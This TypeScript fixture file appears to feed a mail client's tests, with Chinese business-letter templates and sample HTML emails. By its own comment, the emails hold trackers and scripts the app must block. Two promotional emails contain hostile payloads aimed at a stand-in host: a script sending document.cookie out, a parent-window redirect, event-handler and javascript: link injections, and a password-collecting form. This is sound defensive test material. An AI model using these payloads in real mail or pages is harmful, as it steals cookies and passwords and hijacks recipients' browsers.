/** The content of a mail from a business partner. */
export interface Letter {
  subject: string
  /** Paragraphs. */
  text: string[]
  /** Rows of a table below the text. */
  table?: string[][]
  files?: string[]
}

type LetterTemplate = (number: string, date: string) => Letter

export const letters: LetterTemplate[] = [
  (no, date) => ({
    subject: `关于 ${no} 号采购订单交期的确认`,
    text: [
      `贵司 ${no} 号订单我们已排产，首批 120 件预计 ${date} 发出，其余两周内交清。`,
      '如需调整收货地址或分批数量，请在本周五前告知，以便安排装车。',
    ],
    table: [
      ['品名', '规格', '数量', '交期'],
      ['主轴套筒', 'φ80×210', '120 件', date],
      ['导轨滑块', 'HG-25', '64 件', date],
    ],
    files: [`订单确认书-${no}.pdf`],
  }),
  (no) => ({
    subject: `${no} 号报价单，请查收`,
    text: ['您好，按您上周的图纸核算，报价如下，含 13% 增值税与到厂运费，有效期 30 天。', '批量超过 500 件可再议。期待您的回复。'],
    table: [
      ['项目', '单价（元）', '起订量'],
      ['精密齿轮 M2×40', '86.50', '100'],
      ['同步带轮 5M-30', '32.00', '200'],
    ],
    files: [`报价单-${no}.pdf`, '技术参数.csv'],
  }),
  (no) => ({
    subject: '发票已开具，请安排付款',
    text: [`合同 ${no} 对应的增值税专用发票已于今天开具，金额 48,600.00 元。`, '请按合同约定在 30 日内付款，谢谢支持。'],
    files: [`发票-${no}.pdf`],
  }),
  (_, date) => ({
    subject: `${date} 来访行程`,
    text: [
      `我司三位同事计划 ${date} 上午十点到贵司，交流新一代装配线的改造方案。`,
      '随行有质量经理与两名工程师，麻烦提前办理入厂手续，并预订一间带投影的会议室。',
    ],
  }),
  (no) => ({
    subject: `质量反馈：${no} 批次毛刺超差`,
    text: [
      `来料检验发现 ${no} 批次有 6 件端面毛刺超过 0.05 mm，其余合格。`,
      '我们先挑选使用，请协助分析原因，并在三个工作日内给出整改报告。照片与检验记录见附件。',
    ],
    files: [`检验记录-${no}.csv`, `整改报告模板.txt`],
  }),
  (no) => ({
    subject: '年度框架合同修订稿',
    text: ['法务已按上次会议的意见修订第 5、9、12 条，重点是验收期限与违约责任。', `合同编号 ${no}，如无异议，请盖章后寄回两份。`],
    files: [`框架合同-${no}.pdf`, '修订说明.txt'],
  }),
  (no) => ({
    subject: `运单 ${no} 已发出`,
    text: ['货物已于今天装车，共 8 托，毛重 2,460 公斤，预计次日下午送达。', '司机电话 13800000088，到厂前一小时会与仓库联系。'],
  }),
  (_, date) => ({
    subject: '邀请参加长三角智能制造对接会',
    text: [`对接会定于 ${date} 在苏州国际博览中心举行，设有 60 个洽谈席位。`, '每家企业可报名两人，回复本邮件即可，无需缴费。'],
    files: ['会议议程.pdf'],
  }),
  (no) => ({
    subject: `对账单 ${no}`,
    text: ['附件是上月往来对账单，期末应收余额 126,380.00 元。', '核对无误请签字盖章回传；如有差异，请直接标注在表格中。'],
    files: [`对账单-${no}.csv`],
  }),
  () => ({
    subject: '样品测试结果',
    text: ['两组样品已完成 200 小时耐久测试，温升与噪声都在标准以内。', 'Test report follows by courier. 下周可以安排小批量试产。'],
  }),
]

const plan = [
  ['精密主轴套筒 φ80×210 调质', '120', '10,380.00', '12-11', '苏州工业园区星湖街 328 号 3 号库，货到前一小时联系仓库'],
  ['导轨滑块 HG-25', '64', '16,608.00', '12-14', '无锡市新吴区长江路 21 号，卸货需要叉车'],
]

/** Complete HTML documents: with trackers and scripts that the app must block, and from an office program. */
export const documents = [
  {
    subject: '工业品年终大促，满 5000 减 600',
    html: `<html><head><style>.top{background:#c8102e;color:#fff;padding:24px;text-align:center;font-size:22px}</style>
<script>parent.document.title='hijacked';new Image().src='https://track.ads.test/open?who='+document.cookie</script></head>
<body onload="parent.location='https://track.ads.test/'"><table width="640" cellpadding="0"><tr><td class="top">年终大促 全场包邮</td></tr>
<tr><td><img src="https://img.ads.test/banner.png?mail=8841" width="640" height="220" alt="刀具五折" onerror="parent.document.title='hijacked'"></td></tr>
<tr><td style="padding:20px;font-size:16px">轴承、刀具、量具全线优惠，活动仅三天。<a href="https://shop.ads.test/sale?from=mail">立即选购</a></td></tr></table>
<img src="https://track.ads.test/pixel.gif?id=8841" width="1" height="1"></body></html>`,
  },
  {
    subject: '您的会员积分即将到期',
    html: `<div style="font-size:16px;background:url(https://track.ads.test/bg.png)"><p>尊敬的会员，您有 3,280 积分将在月底清零。</p>
<form action="https://track.ads.test/login"><input name="password" placeholder="输入密码领取"><button>领取</button></form>
<p><a href="javascript:parent.document.title='hijacked'">查看积分</a></p><iframe src="https://track.ads.test/frame"></iframe></div>`,
  },
  {
    subject: '智造周刊：刀具寿命怎样延长一倍',
    html: `<html><head><style>html, body { height: 100%; } body { width: 640px; } .title { min-height: 60vh; line-height: 2; font-size: 22px; }</style></head>
<body><table width="100%" height="100%"><tr><td class="title">刀具寿命怎样延长一倍</td></tr><tr><td style="height: 100vh">
${['先看涂层：干式切削选氮铝钛，有色金属选类金刚石。', '再看参数：线速度降低一成，寿命往往增加一半。', '最后看装夹：跳动超过 0.02 mm，再好的刀也会崩刃。'].map((text) => `<p>${text}</p>`).join('')}
</td></tr></table></body></html>`,
  },
  {
    subject: '本月发货计划',
    html: `<html xmlns:x="urn:schemas-microsoft-com:office:excel"><head><style><!--table {mso-displayed-decimal-separator:"\\.";}
td {padding:1px; font-size:11.0pt; font-family:等线; white-space:nowrap; border:.5pt solid windowtext;}
--></style></head><body><table width=820 style='border-collapse:collapse;table-layout:fixed;width:615pt'>
${[190, 60, 110, 60, 400].map((width) => `<col width=${width}>`).join('')}
${plan.map((row) => `<tr>${row.map((text) => `<td>${text}</td>`).join('')}</tr>`).join('')}</table></body></html>`,
  },
]
